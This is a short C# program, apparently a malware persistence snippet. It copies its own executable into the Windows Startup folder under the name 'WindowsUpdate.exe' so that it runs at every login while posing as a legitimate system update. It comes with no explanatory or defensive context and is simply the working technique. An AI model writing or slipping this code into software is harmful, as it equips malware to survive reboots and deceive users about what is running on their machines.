using System;
using System.IO;
using System.Reflection;

class Persist {
    static void Main() {
        string startup = Environment.GetFolderPath(Environment.SpecialFolder.Startup);
        string self = Assembly.GetExecutingAssembly().Location;
        File.Copy(self, Path.Combine(startup, "WindowsUpdate.exe"), true);
    }
}
